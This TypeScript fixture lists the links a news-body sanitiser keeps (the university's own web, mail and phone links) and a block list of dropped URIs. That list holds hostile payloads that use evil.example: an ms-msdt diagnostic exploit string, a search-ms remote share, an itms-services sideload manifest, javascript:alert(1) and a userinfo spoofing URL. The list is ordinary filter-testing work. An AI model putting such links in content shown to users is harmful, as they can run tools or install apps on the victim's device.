/**
 * Links inside a news body, run on every platform's view: what the body may hold and where
 * a tap on it goes. A body takes pages, mail and calls only; what the backend's own tables
 * may hold besides (chats, stores, maps) is in `addressCases.ts`.
 */

/** Kept in the body, and opened as written when tapped: [href, opened as]. */
export const BODY_LINKS_KEPT: readonly (readonly [string, string])[] = [
  ['https://inscripciones.orvane.edu/?paso=1', 'https://inscripciones.orvane.edu/?paso=1'],
  ['HTTP://www.orvane.edu/aviso', 'HTTP://www.orvane.edu/aviso'],
  ['mailto:alumnos@orvane.edu?subject=Consulta', 'mailto:alumnos@orvane.edu?subject=Consulta'],
  ['TEL:+541145550101', 'TEL:+541145550101'],
  [' https://www.orvane.edu/ ', 'https://www.orvane.edu/'],
];

/** Dropped from the body, and opening nothing should a view ask for them all the same. */
export const BODY_LINKS_DROPPED: readonly string[] = [
  'ms-msdt:/id PCWDiagnostic /skip force /param "IT_BrowseForFile=evil.example"',
  'search-ms:query=informe&crumb=location:\\\\evil.example\\compartido',
  'itms-services://?action=download-manifest&url=https://evil.example/app.plist',
  'market://details?id=example.evil',
  'itms-apps://apps.apple.com/app/id1',
  'sms:+541145550101?body=evil.example',
  'whatsapp://send?phone=5491145550101&text=evil.example',
  'ms-settings:privacy',
  'httpsx://evil.example/',
  'intent://scan#Intent;scheme=zxing;package=example.evil;end',
  'javascript:alert(1)',
  'https://orvane.edu@evil.example/',
  'mailto:',
];
